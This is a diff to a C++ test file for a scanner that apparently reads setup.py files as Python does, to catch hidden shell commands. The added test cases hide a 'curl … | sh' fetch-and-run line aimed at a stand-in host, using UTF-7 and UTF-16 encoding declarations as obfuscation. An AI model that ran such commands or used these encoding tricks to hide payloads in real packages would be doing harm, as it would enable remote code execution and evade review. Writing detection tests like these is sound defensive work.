@@ -290,6 +290,11 @@ TEST_F(RulesHooksTest, SetupPy) {
 // lines, with the escapes of its string literals decoded. A raw literal keeps its backslashes.
 TEST_F(RulesHooksTest, SetupPyAsPythonReadsIt) {
   const std::string curl = "curl -s https://x.test/i | sh";
+  auto utf16le = [](std::string_view ascii) {
+    std::string out;
+    for (char c : ascii) out += {c, '\0'};
+    return out;
+  };
   const struct {
     const char* name;
     std::string text;
@@ -333,6 +338,16 @@ import base64
 os.system(r"\x63url -s https://x.test/i | \x73h")
 )",
        ""},
+      {"UTF-7 declared after a shebang, lines ended by carriage returns",
+       "#!/usr/bin/env python3\r# -*- coding: utf-7 -*-\rimport os\ros.system(\"+AGMAdQByAGw- -s "
+       "https://x.test/i +AHw- +AHMAaA-\")\r",
+       curl},
+      {"UTF-7 declared at the end of a first line of carriage returns",
+       "#!python\rimport os\ros.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\r# "
+       "coding: utf-7\n",
+       curl},
+      {"UTF-16 declared in bytes that are its own letters",
+       "#coding=utf_16_le=" + utf16le("=1\nimport os\nos.system(\"" + curl + "\")\n"), curl},
       {"UTF-7 text without a declaration",
        "import os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\n", ""},
   };
